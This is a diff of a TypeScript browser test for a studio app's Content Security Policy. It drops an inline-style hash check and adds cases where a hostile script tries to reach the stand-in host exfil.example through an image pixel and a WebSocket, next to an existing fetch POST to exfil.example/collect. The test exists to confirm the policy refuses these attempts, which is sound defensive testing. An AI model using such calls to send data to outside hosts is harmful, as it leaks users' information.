@@ -1,6 +1,5 @@
 // What a hostile script in a studio window can try, run against the real host and bundle in the
 // Chromium shell: each attempt is refused and leaves the studio as it was.
-import { createHash } from 'node:crypto'
 import { existsSync, mkdtempSync, readFileSync, rmSync } from 'node:fs'
 import os from 'node:os'
 import path from 'node:path'
@@ -53,15 +52,16 @@ async function stillTheStudio(page: Page, markValue: number, url: string): Promi
 }
 
 describe('the content security policy of the built page', () => {
-  it('is in the page the studio shows, with its inline style by hash, and the page runs under it', async () => {
+  it('is in the page the studio shows, with no inline style or script, and the page runs under it', async () => {
     const { policy, styles } = await main.evaluate(() => ({
       policy: document.querySelector('meta[http-equiv="Content-Security-Policy"]')?.getAttribute('content') ?? '',
       styles: [...document.querySelectorAll('head style')].map((s) => s.textContent ?? ''),
     }))
     const directive = (name: string) => (policy.split('; ').find((d) => d.startsWith(`${name} `)) ?? '').split(' ').slice(1)
     expect(directive('script-src')).toEqual(["'self'"])
-    expect(styles).toHaveLength(1)
-    expect(directive('style-src')).toContain(`'sha256-${createHash('sha256').update(styles[0]!).digest('base64')}'`)
+    // The font faces come as a sheet of the bundle: nothing inline needs a hash.
+    expect(styles).toEqual([])
+    expect(directive('style-src')).toEqual(["'self'"])
     // The studio came up under it: no directive refused anything of its own (this runs first).
     expect(run.consoleLines.filter((l) => l.includes('Content Security Policy'))).toEqual([])
   })
@@ -73,6 +73,11 @@ describe('the content security policy of the built page', () => {
       document.body.append(s)
     }],
     ['a connection to a host of no environment', 'connect-src', () => void fetch('https://exfil.example/collect', { method: 'POST', body: 'x' }).catch(() => {})],
+    ['a picture from a host of no environment', 'img-src', () => {
+      const i = new Image()
+      i.src = 'https://exfil.example/pixel.png'
+    }],
+    ['a socket to a host of no environment', 'connect-src', () => void new WebSocket('wss://exfil.example/s')],
     ['an object element', 'object-src', () => {
       const o = document.createElement('object')
       o.data = '/plugin.swf'
